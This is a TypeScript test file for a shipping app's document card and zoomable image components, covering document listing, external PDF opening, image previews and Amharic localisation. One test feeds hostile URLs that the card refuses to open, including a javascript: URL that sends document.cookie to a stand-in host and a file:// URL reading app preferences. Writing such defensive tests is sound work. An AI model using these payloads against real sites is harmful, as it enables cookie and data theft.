import { fireEvent, screen, waitFor, within } from '@testing-library/react';
import { installFakePlatform } from '../../../../core/platform/fake_platform';
import {
  FakeUrlLauncher,
  UrlLauncher,
  type LaunchMode,
} from '../../../../core/platform/url_launcher/url_launcher';
import { renderDetailView, shownSnackBar } from '../../../../test/support/request_detail_views';
import { TransportRequestEntity } from '../../domain/entities/transport_request_entity';
import { RequestDocumentsCard } from './request_documents_card';
import { ZoomableImage } from './zoomable_image';

beforeEach(() => {
  installFakePlatform();
});

type Doc = { url: string; fileName: string };
const withDocuments = (documents: { bl?: Doc; invoice?: Doc }) =>
  new TransportRequestEntity({
    id: 3,
    instructions: `Fragile\n\n[WIXA-SHIPPING-DOCUMENTS]${JSON.stringify(documents)}[/WIXA-SHIPPING-DOCUMENTS]`,
  });

/** A system that would open any address at all, as an outside app may. */
class OpensAnything extends UrlLauncher {
  readonly asked: string[] = [];
  override launch(url: string, _mode?: LaunchMode): Promise<boolean> {
    this.asked.push(url);
    return Promise.resolve(true);
  }
  protected open(): Promise<boolean> {
    return Promise.resolve(true);
  }
}

describe('RequestDocumentsCard', () => {
  it('lists only documents with an address', () => {
    renderDetailView(
      <RequestDocumentsCard
        request={withDocuments({
          bl: { url: '', fileName: 'bl.pdf' },
          invoice: { url: 'https://files.example.test/inv.pdf?sig=1', fileName: 'invoice' },
        })}
      />,
    );
    expect(screen.getByRole('heading', { name: 'Documents (1)' })).toBeVisible();
    expect(screen.queryByText('Bill of Lading Document')).toBeNull();
    expect(screen.getByText('Commercial Invoice Document')).toBeVisible();
    // The address's ending tells a PDF even behind a query.
    expect(screen.getByText('PDF')).toBeVisible();
    expect(screen.getByRole('button', { name: /invoice.*Tap to view document/ })).toBeVisible();
  });

  it('shows nothing without any document', () => {
    const { container } = renderDetailView(<RequestDocumentsCard request={withDocuments({})} />);
    expect(container.textContent).toBe('');
  });

  it('opens a PDF outside the app', async () => {
    const launcher = new FakeUrlLauncher();
    renderDetailView(
      <RequestDocumentsCard
        request={withDocuments({ bl: { url: 'https://files.example.test/bl.pdf', fileName: 'bl.pdf' } })}
      />,
      { launcher },
    );
    fireEvent.click(screen.getByRole('button', { name: /bl\.pdf/ }));
    await waitFor(() => expect(launcher.launched).toEqual(['https://files.example.test/bl.pdf']));
    expect(launcher.modes).toEqual(['externalApplication']);
    expect(shownSnackBar()).toBeNull();
  });

  it('previews an image inline and in a dialog that stays while the browser opens it', async () => {
    const launcher = new FakeUrlLauncher();
    renderDetailView(
      <RequestDocumentsCard
        request={withDocuments({ bl: { url: 'https://files.example.test/bl.jpg', fileName: 'bl-scan.jpg' } })}
      />,
      { launcher, locale: 'am' },
    );
    expect(screen.getByText('ምስል')).toBeVisible();
    fireEvent.load(screen.getByAltText('bl-scan.jpg'));
    expect(screen.getByRole('img', { name: 'bl-scan.jpg' })).toBeVisible();
    fireEvent.click(screen.getByRole('button', { name: 'ይመልከቱ: bl-scan.jpg' }));
    const dialog = await screen.findByRole('dialog');
    expect(within(dialog).getByRole('heading', { name: 'bl-scan.jpg' })).toBeVisible();
    fireEvent.click(within(dialog).getByRole('button', { name: 'በአሳሽ ይክፈቱ' }));
    await waitFor(() => expect(launcher.launched).toEqual(['https://files.example.test/bl.jpg']));
    expect(screen.getByRole('dialog')).toBeVisible();
  });

  it('shows a broken image when it cannot be loaded', () => {
    renderDetailView(
      <RequestDocumentsCard
        request={withDocuments({ bl: { url: 'https://files.example.test/x.png', fileName: 'x.png' } })}
      />,
    );
    fireEvent.error(screen.getByAltText('x.png'));
    expect(screen.queryByAltText('x.png')).toBeNull();
    expect(screen.getByTestId('BrokenImageOutlinedIcon')).toBeInTheDocument();
  });

  it.each([
    'javascript:fetch("https://x.test/?c="+document.cookie)',
    'intent://pay#Intent;scheme=wallet;end',
    'file:///data/data/app/shared_prefs.xml',
    'tel:+251911000111',
  ])('refuses to open %s', async (url) => {
    const launcher = new OpensAnything();
    renderDetailView(
      <RequestDocumentsCard request={withDocuments({ invoice: { url, fileName: 'invoice.pdf' } })} />,
      {
        launcher,
      },
    );
    fireEvent.click(screen.getByRole('button', { name: /invoice\.pdf/ }));
    await waitFor(() => expect(shownSnackBar()).toContain('Could not open document URL'));
    expect(launcher.asked).toEqual([]);
  });

  it('tells when the system could not open the address', async () => {
    const launcher = new FakeUrlLauncher();
    launcher.opens = false;
    renderDetailView(
      <RequestDocumentsCard
        request={withDocuments({ bl: { url: 'https://files.example.test/bl.pdf', fileName: 'bl.pdf' } })}
      />,
      { launcher, locale: 'am' },
    );
    fireEvent.click(screen.getByRole('button', { name: /bl\.pdf/ }));
    await waitFor(() => expect(shownSnackBar()).toContain('የሰነዱን ሊንክ መክፈት አልተቻለም'));
  });
});

describe('ZoomableImage', () => {
  it('zooms within its bounds', () => {
    renderDetailView(
      <ZoomableImage src="https://files.example.test/a.png" alt="scan" minScale={0.8} maxScale={4} />,
    );
    const image = screen.getByRole('img', { name: 'scan' });
    for (let i = 0; i < 30; i++) fireEvent.wheel(image, { deltaY: -100 });
    expect(image.style.transform).toContain('scale(4)');
    for (let i = 0; i < 40; i++) fireEvent.wheel(image, { deltaY: 100 });
    expect(image.style.transform).toContain('scale(0.8)');
  });
});
